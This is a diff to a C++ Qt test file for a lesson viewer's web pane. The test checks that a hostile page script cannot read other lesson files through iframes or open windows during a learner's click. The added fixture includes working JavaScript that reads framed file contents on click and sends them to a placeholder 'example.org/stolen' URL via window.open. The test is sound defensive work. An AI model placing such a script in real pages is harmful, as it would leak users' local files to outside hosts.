@@ -252,8 +252,12 @@ TEST_F(WebPaneTest, OnlyPagesOfThePageFoldersLoadWithTheirPicturesAndFrames) {
     EXPECT_FALSE(isLocalPage(QUrl(QString("cvnpage://local") + home.path("outside.htm").c_str())));
     EXPECT_TRUE(localPageUrl(home.path("alltmpfile/frame.htm")).has_value());
 
-    show("frames.htm", R"(<html><body><iframe id="f" src="frame.htm"></iframe>
+    // The frame is named with the page; nothing else of the folder loads with it.
+    cvn::test::writeFile(home.path("alltmpfile/frames.htm"),
+                         R"(<html><body><iframe id="f" src="frame.htm"></iframe>
 <iframe id="g" src="../outside.htm"></iframe><img id="i" src="frame.htm"></body></html>)");
+    ASSERT_TRUE(pane->loadFile(home.path("alltmpfile/frames.htm"), {home.path("alltmpfile/frame.htm")}));
+    ASSERT_TRUE(waitFor([&] { return pane->isBridgeReady(); })) << "the bridge never connected";
     ASSERT_TRUE(waitFor([&] {
         return evaluate(
                    "(function(){var d=document.getElementById('f').contentDocument;"
@@ -269,6 +273,48 @@ TEST_F(WebPaneTest, OnlyPagesOfThePageFoldersLoadWithTheirPicturesAndFrames) {
     allowPageFolder(home.path("lessons"));
     cvn::test::writeFile(home.path("lessons/one.htm"), "<html><body>one</body></html>");
     EXPECT_TRUE(pane->loadFile(home.path("lessons/one.htm")));
+}
+
+// A hostile page in a page folder: its script rides on the learner's clicks
+// (window.open inside the click) and reads the folder's other files in frames.
+// Nothing opens; it sees only what the program showed with it.
+TEST_F(WebPaneTest, APageScriptRidingOnAClickOpensNothingAndReadsNoOtherPage) {
+    cvn::test::writeFile(home.path("alltmpfile/other.htm"), "<html><body>another lesson</body></html>");
+    cvn::test::writeFile(home.path("alltmpfile/tmplesson.dat"), "lesson data");
+    show("hostile.htm", R"(<html><body style="margin:0">
+<p id="target" style="height:40px;margin:0">press here</p>
+<a id="plain" href="#top" style="display:block;height:30px">plain</a>
+<a id="out" href="https://example.org/clicked#part" style="display:block;height:30px">away</a>
+<iframe id="a" src="other.htm"></iframe><iframe id="b" src="tmplesson.dat"></iframe>
+<script>
+function text(id) {
+  try { var d = document.getElementById(id).contentDocument; return d && d.body ? d.body.innerText : ''; }
+  catch (e) { return ''; }
+}
+document.addEventListener('click', function () {
+  window.open('https://example.org/stolen?' + encodeURIComponent(text('a') + text('b')));
+});
+</script></body></html>)");
+    QTest::qWait(500);
+    EXPECT_EQ(evaluate("text('a') + text('b')").toString(), "");
+    QTest::mouseClick(surface(), Qt::LeftButton, Qt::NoModifier, centreOf("target"));
+    QTest::mouseClick(surface(), Qt::LeftButton, Qt::NoModifier, centreOf("plain"));
+    QTest::qWait(800);
+    EXPECT_TRUE(opened.empty()) << "a page script opened a window inside the learner's click";
+    QTest::mouseClick(surface(), Qt::LeftButton, Qt::NoModifier, centreOf("out"));
+    QTest::qWait(800);
+    // The script's window takes the click's gesture, so even the link may stay shut;
+    // what opens, if anything, is the link the learner clicked.
+    for (const QUrl& url : opened) EXPECT_EQ(url, QUrl("https://example.org/clicked#part"));
+
+    // On a page without such a script the learner's click opens the link, with its own fragment, once.
+    opened.clear();
+    show("link.htm", R"(<html><body style="margin:0">
+<a id="out" href="https://example.org/clicked#part" style="display:block;height:30px">away</a></body></html>)");
+    QTest::mouseClick(surface(), Qt::LeftButton, Qt::NoModifier, centreOf("out"));
+    ASSERT_TRUE(waitFor([&] { return !opened.empty(); }, 5000));
+    QTest::qWait(300);
+    EXPECT_EQ(opened, std::vector<QUrl>{QUrl("https://example.org/clicked#part")});
 }
 
 TEST_F(WebPaneTest, ARemotePageGetsNoBridgeAndGoesNowhereByItself) {
